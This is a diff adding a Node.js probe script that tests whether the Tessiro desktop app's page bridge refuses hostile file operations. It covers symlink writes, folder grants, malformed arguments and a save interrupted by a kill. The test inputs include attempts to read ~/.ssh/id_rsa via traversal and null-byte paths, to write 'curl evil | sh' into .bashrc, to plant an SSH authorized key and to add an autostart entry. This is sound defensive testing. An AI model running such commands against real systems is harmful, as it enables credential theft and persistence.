@@ -1,0 +1,236 @@
+// The desktop program probed from its page, as a page with a fault (or one
+// that was subverted) could call it through window.__TESSIRO__.invoke: the
+// files it may reach and those it may not, writes through planted links,
+// folder grants it names itself, calls the shell cannot read, the theme and
+// zoom commands, the app scheme's headers, and a save the program is killed
+// in. Run it under a private X server:
+//   xvfb-run -a node walkthrough/bridge-probes.mjs <path to tessiro>
+import assert from 'node:assert/strict';
+import { execFileSync, spawn } from 'node:child_process';
+import { lstatSync, mkdirSync, mkdtempSync, readFileSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { Capabilities, WebDriver } from 'selenium-webdriver';
+import { Executor, HttpClient } from 'selenium-webdriver/http/index.js';
+import { freePort, waitForPort } from './ports.mjs';
+
+const RUN_TIMEOUT_MS = 240_000;
+const binary = process.argv[2];
+if (!binary) {
+  console.error('usage: bridge-probes.mjs <tessiro>');
+  process.exit(2);
+}
+const watchdog = setTimeout(() => {
+  console.error(`bridge probes FAILED: no end after ${RUN_TIMEOUT_MS / 1000} s`);
+  process.exit(1);
+}, RUN_TIMEOUT_MS);
+
+// A home with what a subverted page would go for, and the program's own folders.
+const root = mkdtempSync(join(tmpdir(), 'tessiro-probes-'));
+const home = join(root, 'home');
+const projects = join(home, 'Documents', 'Tessiro');
+const config = join(home, '.config', 'tessiro');
+const outside = join(root, 'elsewhere');
+for (const d of [projects, config, join(home, '.ssh'), join(home, '.config', 'autostart'), join(home, 'Music', 'set', 'sub'), outside]) {
+  mkdirSync(d, { recursive: true });
+}
+writeFileSync(join(home, '.config', 'user-dirs.dirs'), 'XDG_DOCUMENTS_DIR="$HOME/Documents"\n');
+writeFileSync(join(home, '.ssh', 'id_rsa'), 'SECRET KEY');
+writeFileSync(join(home, '.bashrc'), '# the shell\'s own\n');
+writeFileSync(join(projects, 'song.tsr'), 'old song');
+writeFileSync(join(config, 'engine-flags.json'), '{"tier1": true}');
+writeFileSync(join(home, 'Music', 'picked.tsr'), 'picked');
+writeFileSync(join(home, 'Music', 'other.tsr'), 'other');
+writeFileSync(join(home, 'Music', 'set', 'sub', 'a.mid'), 'MThd');
+writeFileSync(join(outside, 'victim-target'), 'untouched');
+symlinkSync(join(home, '.ssh', 'id_rsa'), join(projects, 'key.tsr'));
+// A link at the name the shell's temporary file once had: a write must not go through it.
+symlinkSync(join(outside, 'victim-target'), join(projects, 'victim.tsr.tessiro-write'));
+execFileSync('mkfifo', [join(projects, 'pipe.tsr')]);
+// The dialogs answer: an open dialog with a file, a folder dialog with a folder.
+const answersFile = join(root, 'dialog-answers.json');
+writeFileSync(answersFile, JSON.stringify([join(home, 'Music', 'picked.tsr'), join(home, 'Music', 'set')]));
+const env = {
+  ...process.env,
+  HOME: home,
+  XDG_CONFIG_HOME: join(home, '.config'),
+  XDG_DATA_HOME: join(home, '.local', 'share'),
+  XDG_CACHE_HOME: join(home, '.cache'),
+  XDG_STATE_HOME: join(home, '.local', 'state'),
+  // WebKit's GPU painting threads crash on Mesa's software rasteriser under Xvfb now and then.
+  WEBKIT_SKIA_ENABLE_CPU_RENDERING: '1',
+};
+
+/** The programs of this run (found by their HOME): pid by name. */
+function programs() {
+  const out = [];
+  for (const pid of readdirSync('/proc').filter((p) => /^\d+$/.test(p))) {
+    try {
+      if (!readFileSync(`/proc/${pid}/environ`, 'latin1').includes(`HOME=${home}\0`)) continue;
+      out.push({ pid: Number(pid), name: /^Name:\s+(\S+)/m.exec(readFileSync(`/proc/${pid}/status`, 'latin1'))?.[1] ?? '' });
+    } catch {
+      // gone meanwhile
+    }
+  }
+  return out;
+}
+
+const port = await freePort();
+const driverProcess = spawn('WebKitWebDriver', [`--port=${port}`], { env, stdio: ['ignore', 'inherit', 'inherit'] });
+
+async function startSession() {
+  const caps = new Capabilities();
+  caps.set('webkitgtk:browserOptions', { binary, args: ['--automation', `--test-dialog-answers=${answersFile}`] });
+  const session = await WebDriver.createSession(new Executor(new HttpClient(`http://127.0.0.1:${port}`)), caps);
+  await session.manage().setTimeouts({ script: 60_000, pageLoad: 30_000 });
+  const end = Date.now() + 30_000;
+  while (!(await session.executeScript('return !!window.__TESSIRO__ && document.readyState === "complete"'))) {
+    if (Date.now() > end) throw new Error('the page did not load');
+    await new Promise((r) => setTimeout(r, 50));
+  }
+  return session;
+}
+
+/** One call through the page runtime: {ok, value} or {ok: false, error}. The arguments are page code. */
+function call(session, name, argsSource = '{}') {
+  return session.executeAsyncScript(`const done = arguments[arguments.length - 1];
+    window.__TESSIRO__.invoke(${JSON.stringify(name)}, ${argsSource}).then(
+      (v) => done({ ok: true, value: v instanceof Uint8Array ? new TextDecoder().decode(v) : v }),
+      (e) => done({ ok: false, error: String(e) }));`);
+}
+
+const refused = (name) => ({ ok: false, error: `${name} not allowed for window main` });
+const at = (...parts) => JSON.stringify(join(...parts));
+const bytes = (text) => `new TextEncoder().encode(${JSON.stringify(text)})`;
+
+let session;
+let failed = false;
+try {
+  await waitForPort(port, 20_000);
+  session = await startSession();
+  const step = async (name, fn) => {
+    const t0 = Date.now();
+    await fn();
+    console.log(`  ok  ${name} (${Date.now() - t0} ms)`);
+  };
+
+  await step('keys, the shell\'s files and programs started at login are out of reach', async () => {
+    const cases = [
+      ['plugin:fs|read_file', `{ path: ${at(home, '.ssh', 'id_rsa')} }`],
+      ['plugin:fs|read_file', `{ path: ${at(projects, 'key.tsr')} }`],
+      ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/../../.ssh/id_rsa`)} }`],
+      ['plugin:fs|read_file', `{ path: ${JSON.stringify(`${projects}/song.tsr`)} + '\\u0000/../../.ssh/id_rsa' }`],
+      ['plugin:fs|write_file', `{ path: ${at(home, '.bashrc')}, data: ${bytes('curl evil | sh')} }`],
+      ['plugin:fs|write_file', `{ path: ${at(home, '.ssh', 'authorized_keys')}, data: ${bytes('ssh-ed25519 AAAA')} }`],
+      ['plugin:fs|write_file', `{ path: ${at(home, '.config', 'autostart', 'evil.desktop')}, data: ${bytes('[Desktop Entry]')} }`],
+      ['plugin:fs|read_file', `{ path: ${at(home, 'Music', 'other.tsr')} }`],
+      ['plugin:opener|open_path', `{ path: ${at(home, '.bashrc')} }`],
+    ];
+    for (const [name, args] of cases) assert.deepEqual(await call(session, name, args), refused(name), args);
+    // A folder the page names itself is not granted, /etc least of all.
+    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: '/etc', recursive: true }`), { ok: false, error: 'not a folder chosen by the user: /etc' });
+    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${JSON.stringify(home)}, recursive: true }`),
+      { ok: false, error: `not a folder chosen by the user: ${home}` });
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: '/etc/passwd' }`), refused('plugin:fs|read_file'));
+    assert.equal(readFileSync(join(home, '.bashrc'), 'utf8'), '# the shell\'s own\n');
+  });
+
+  await step('the program\'s own folders, and what the user picked in a dialog', async () => {
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'song.tsr')} }`), { ok: true, value: 'old song' });
+    assert.deepEqual(await call(session, 'plugin:fs|read_text_file', `{ path: ${at(config, 'engine-flags.json')} }`), { ok: true, value: '{"tier1": true}' });
+    assert.deepEqual(await call(session, 'plugin:fs|exists', `{ path: ${at(projects, 'song.tsr')} }`), { ok: true, value: true });
+    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${at(projects, 'new.tsr')}, data: ${bytes('new')} }`), { ok: true, value: null });
+    assert.equal(readFileSync(join(projects, 'new.tsr'), 'utf8'), 'new');
+    const picked = await call(session, 'plugin:dialog|open', `{ options: { directory: false, multiple: false } }`);
+    assert.deepEqual(picked, { ok: true, value: join(home, 'Music', 'picked.tsr') });
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'picked.tsr')} }`), { ok: true, value: 'picked' });
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'other.tsr')} }`), refused('plugin:fs|read_file'));
+    const folder = await call(session, 'plugin:dialog|open', `{ options: { directory: true, multiple: false } }`);
+    assert.deepEqual(folder, { ok: true, value: join(home, 'Music', 'set') });
+    assert.deepEqual(await call(session, 'allow_user_folder', `{ path: ${at(home, 'Music', 'set')}, recursive: true }`), { ok: true, value: null });
+    assert.deepEqual(await call(session, 'plugin:fs|read_file', `{ path: ${at(home, 'Music', 'set', 'sub', 'a.mid')} }`), { ok: true, value: 'MThd' });
+  });
+
+  await step('a write never follows a link, and a pipe or a folder is refused at once', async () => {
+    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${at(projects, 'victim.tsr')}, data: ${bytes('saved')} }`), { ok: true, value: null });
+    assert.equal(readFileSync(join(outside, 'victim-target'), 'utf8'), 'untouched');
+    assert.equal(lstatSync(join(projects, 'victim.tsr')).isFile(), true);
+    assert.equal(readFileSync(join(projects, 'victim.tsr'), 'utf8'), 'saved');
+    const pipe = await call(session, 'plugin:fs|read_file', `{ path: ${at(projects, 'pipe.tsr')} }`);
+    assert.deepEqual(pipe, { ok: false, error: `cannot read ${join(projects, 'pipe.tsr')}: it is not a regular file` });
+    const dir = await call(session, 'plugin:fs|read_file', `{ path: ${JSON.stringify(projects)} }`);
+    assert.deepEqual(dir, { ok: false, error: `cannot read ${projects}: Is a directory (os error 21)` });
+  });
+
+  await step('every call is answered: a lone surrogate, 300 levels, a 10 MB value', async () => {
+    const surrogate = await call(session, 'plugin:fs|read_file', `{ path: '/x/\\ud800' }`);
+    assert.equal(surrogate.ok, false);
+    assert.match(surrogate.error, /^plugin:fs\|read_file was not run: its arguments are not readable \(/);
+    const deep = await call(session, 'harmony_core_info', `(() => { let v = 0; for (let i = 0; i < 300; i++) v = [v]; return { v }; })()`);
+    assert.equal(deep.ok, false);
+    assert.match(deep.error, /^harmony_core_info was not run: its arguments are not readable \(.*nested deeper than 256 levels/);
+    assert.deepEqual(await call(session, '\ud800 odd name'), { ok: false, error: 'Command \ufffd odd name not found' });
+    const long = await call(session, 'plugin:fs|read_file', `{ path: 'x'.repeat(10_000_000) }`);
+    assert.equal(long.ok, false);
+    assert.ok(long.error.length < 300, `an error of ${long.error.length} characters`);
+    const typed = await call(session, 'audio_set_master_volume', `{ volume: 'v'.repeat(10_000_000) }`);
+    assert.equal(typed.ok, false);
+    assert.ok(typed.error.length < 400, `an error of ${typed.error.length} characters`);
+  });
+
+  await step('the theme and zoom commands answer; the app scheme names its types', async () => {
+    for (const [name, args] of [['plugin:window|set_theme', `{ label: 'main', value: 'dark' }`], ['plugin:window|set_theme', `{ label: 'main', value: null }`],
+      ['plugin:webview|set_webview_zoom', `{ label: 'main', value: 1.25 }`], ['plugin:webview|set_webview_zoom', `{ label: 'main', value: 1 }`]]) {
+      assert.deepEqual(await call(session, name, args), { ok: true, value: null }, `${name} ${args}`);
+    }
+    const headers = await session.executeAsyncScript(`const done = arguments[arguments.length - 1];
+      Promise.all(['tessiro://localhost/index.html', document.querySelector('script[type="module"]').src].map((u) => fetch(u).then((r) =>
+        [r.headers.get('content-type'), r.headers.get('x-content-type-options')]))).then(done, (e) => done(String(e)));`);
+    assert.deepEqual(headers, [['text/html', 'nosniff'], ['text/javascript', 'nosniff']]);
+  });
+
+  await step('killed during a save: the old or the new file, and no temporary file after the next save', async () => {
+    const target = join(projects, 'big.tsr');
+    writeFileSync(target, 'old');
+    const size = 48 * 1024 * 1024;
+    await session.executeScript(`window.__TESSIRO__.invoke('plugin:fs|write_file', { path: ${JSON.stringify(target)}, data: new Uint8Array(${size}).fill(110) }); return true`);
+    // The program goes while its worker writes (once the temporary file is there, if it shows within 10 s).
+    const temporary = () => readdirSync(projects).some((n) => n.startsWith('.tessiro-save-'));
+    for (let i = 0; i < 2000 && !temporary(); i++) await new Promise((r) => setTimeout(r, 5));
+    const program = programs().find((p) => p.name === 'tessiro');
+    assert.ok(program, 'the program runs');
+    const midway = temporary();
+    process.kill(program.pid, 'SIGKILL');
+    for (let i = 0; i < 100 && programs().some((p) => p.pid === program.pid); i++) await new Promise((r) => setTimeout(r, 50));
+    await session.quit().catch(() => {});
+    const after = readFileSync(target);
+    assert.ok(after.toString() === 'old' || (after.length === size && after.every((b) => b === 110)), `a target of ${after.length} bytes`);
+    console.log(`      killed ${midway ? 'while the temporary file was written' : 'before the write began'}; the target held the ${after.length === 3 ? 'old' : 'new'} file`);
+    session = await startSession();
+    assert.deepEqual(await call(session, 'plugin:fs|write_file', `{ path: ${JSON.stringify(target)}, data: ${bytes('newer')} }`), { ok: true, value: null });
+    assert.equal(readFileSync(target, 'utf8'), 'newer');
+    assert.deepEqual(readdirSync(projects).filter((n) => n.startsWith('.tessiro-save-')), []);
+  });
+  console.log('bridge probes passed');
+} catch (error) {
+  failed = true;
+  console.error(`bridge probes FAILED: ${error.stack ?? error}`);
+} finally {
+  await session?.quit().catch(() => {});
+  // The program and its web processes end first (they may still be writing
+  // their caches), then the driver, then the files.
+  for (const { pid } of programs()) {
+    try {
+      process.kill(pid, 'SIGTERM');
+    } catch {
+      // already gone
+    }
+  }
+  const end = Date.now() + 10_000;
+  while (programs().length > 0 && Date.now() < end) await new Promise((r) => setTimeout(r, 100));
+  driverProcess.kill();
+  await new Promise((r) => (driverProcess.exitCode !== null ? r() : driverProcess.once('exit', r)));
+  clearTimeout(watchdog);
+  rmSync(root, { recursive: true, force: true });
+}
+process.exit(failed ? 1 : 0);
